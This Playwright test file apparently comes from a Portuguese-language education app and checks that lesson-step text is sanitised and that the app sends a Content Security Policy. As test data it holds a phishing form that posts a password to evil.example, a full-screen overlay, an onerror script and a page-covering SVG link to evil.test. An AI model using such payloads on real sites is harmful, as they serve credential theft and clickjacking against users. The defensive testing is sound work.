import { test as base, expect, type Page } from '../fixtures';
import { demo } from '../support/demo-logins';
import { LocalService } from '../support/local-service';

// Tapping "Próximo" registers a step of a lesson that the lesson-steps file counts: this file keeps
// a service (and a database) of its own, so that no other file sees that lesson change under it.
const test = base.extend<object, { service: LocalService }>({
  service: [
    // biome-ignore lint/correctness/noEmptyPattern: Playwright reads the fixture's dependencies from this pattern
    async ({}, use) => {
      const service = await LocalService.start();
      await use(service);
      await service.stop();
    },
    { scope: 'worker', timeout: 90_000 },
  ],
});

// A lesson step's text as an attacker would write it: a form that asks for the password, a
// full-screen layer over the app, a style that hides everything.
const hostileText =
  '<p>Para continuar, confirme sua senha:</p>' +
  '<form action="https://evil.example/steal" method="post"><input type="password" name="senha">' +
  '<button>Confirmar</button></form>' +
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background-color:rgba(255,255,255,0.01)">.</div>' +
  '<style>button { visibility: hidden }</style>' +
  '<img src="x" onerror="document.title=\'owned\'">';

// A link drawn far beyond its one-pixel picture, over the whole page.
const coveringSvg =
  '<p>Veja a figura:</p><svg width=1 height=1 overflow="visible"><a href="https://evil.test/phish">' +
  '<rect x=-3000 y=-3000 width=9000 height=9000 fill="transparent"></rect></a></svg>';

const stepsPage = (page: Page) => page.locator('[data-route="/topics/"]');

/** Opens Pedro's "Equações do 1º grau" with the first step's text replaced by `text`. */
async function openLessonWithText(page: Page, text: string): Promise<void> {
  // the service's real steps of the lesson, the first one's text replaced
  await page.route('**/api/student/class/*/topic', async (route) => {
    const response = await route.fetch();
    const body = (await response.json()) as { data: Array<Record<string, unknown>> };
    const [first] = body.data;
    if (first) first.TEXTO = text;
    await route.fulfill({ response, json: body });
  });
  await page.goto('/');
  await page.getByRole('button', { name: /Matemática/ }).click();
  await page.getByRole('button', { name: /^Aulas/ }).click();
  await page.getByRole('button', { name: /^Equações do 1º grau / }).click();
}

test.describe('content security', () => {
  // Pedro has finished this lesson: a step registered again changes nothing that other tests read
  test.beforeEach(async ({ page, signedIn }) => {
    await signedIn(page, demo.pedro);
  });

  test('a step whose text holds a form and an overlay shows neither, and "Próximo" still answers taps', async ({
    page,
  }) => {
    await openLessonWithText(page, hostileText);

    await expect(stepsPage(page).getByText('Para continuar, confirme sua senha:')).toBeVisible();
    await expect(page.locator('form, input[type="password"], style:not(head style)')).toHaveCount(0);
    const layers = await stepsPage(page)
      .locator('*')
      .evaluateAll(
        (elements) => elements.filter((element) => getComputedStyle(element).position === 'fixed').length,
      );
    expect(layers).toBe(0);

    await stepsPage(page).getByRole('button', { name: 'Próximo', exact: true }).tap();
    await expect(
      stepsPage(page).getByRole('heading', { name: 'A balança em equilíbrio', level: 2 }),
    ).toBeVisible();
    await expect(page).not.toHaveTitle('owned');
  });

  test("a link in the step's text takes no tap outside the text's box, so such a tap never leaves the app", async ({
    page,
    context,
  }) => {
    const left: string[] = [];
    context.on('page', (opened) => left.push(opened.url()));
    page.on('request', (request) => {
      if (request.url().includes('evil.test')) left.push(request.url());
    });
    await openLessonWithText(page, coveringSvg);
    const text = stepsPage(page).getByText('Veja a figura:').locator('..');
    await expect(text).toBeVisible();
    const box = await text.boundingBox();
    if (!box) throw new Error('the step text has no box');

    // around the text's box, inside the screen: the heading above it, the page's sides and foot
    const viewport = page.viewportSize() ?? { width: 390, height: 844 };
    const outside = [
      [box.x + box.width / 2, Math.max(2, box.y - 12)],
      [2, box.y + box.height / 2],
      [viewport.width - 2, box.y + box.height / 2],
      [box.x + box.width / 2, Math.min(viewport.height - 2, box.y + box.height + 12)],
    ] as const;
    const hits = await page.evaluate(
      (points) => points.map(([x, y]) => document.elementFromPoint(x, y)?.closest('svg, a') !== null),
      outside,
    );
    expect(hits).toEqual([false, false, false, false]);

    await stepsPage(page).getByRole('heading', { name: 'O que é uma equação', level: 2 }).tap();
    // by the time the next step shows, a link opened by the tap would have opened its page
    await stepsPage(page).getByRole('button', { name: 'Próximo', exact: true }).tap();
    await expect(
      stepsPage(page).getByRole('heading', { name: 'A balança em equilíbrio', level: 2 }),
    ).toBeVisible();
    expect(left).toEqual([]);
    await expect(page).toHaveURL(/\/topics\/$/);
  });

  test('the page comes with its policy, and a script put into the page is refused', async ({ page }) => {
    const response = await page.goto('/');
    const policy = response?.headers()['content-security-policy'] ?? '';
    expect(policy).toContain("script-src 'self'");
    expect(policy).toContain("frame-ancestors 'none'");
    expect(policy).toContain("form-action 'none'");
    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute(
      'content',
      /object-src 'none'/,
    );
    await expect(page.getByRole('button', { name: /Matemática/ })).toBeVisible();

    const refused = await page.evaluate(
      () =>
        new Promise<{ directive: string; ran: boolean }>((resolve) => {
          document.addEventListener('securitypolicyviolation', (event) =>
            resolve({ directive: event.effectiveDirective, ran: 'inlineRan' in window }),
          );
          const script = document.createElement('script');
          script.textContent = 'window.inlineRan = true';
          document.body.append(script);
        }),
    );
    expect(refused).toEqual({ directive: 'script-src-elem', ran: false });

    // the chats' Socket.IO reaches the page's own origin over WebSocket under the same policy
    const opened = await page.evaluate(
      () =>
        new Promise<boolean>((resolve) => {
          const socket = new WebSocket(`ws://${location.host}/socket.io/?EIO=4&transport=websocket`);
          socket.onopen = () => {
            socket.close();
            resolve(true);
          };
          socket.onerror = () => resolve(false);
        }),
    );
    expect(opened).toBe(true);
  });
});
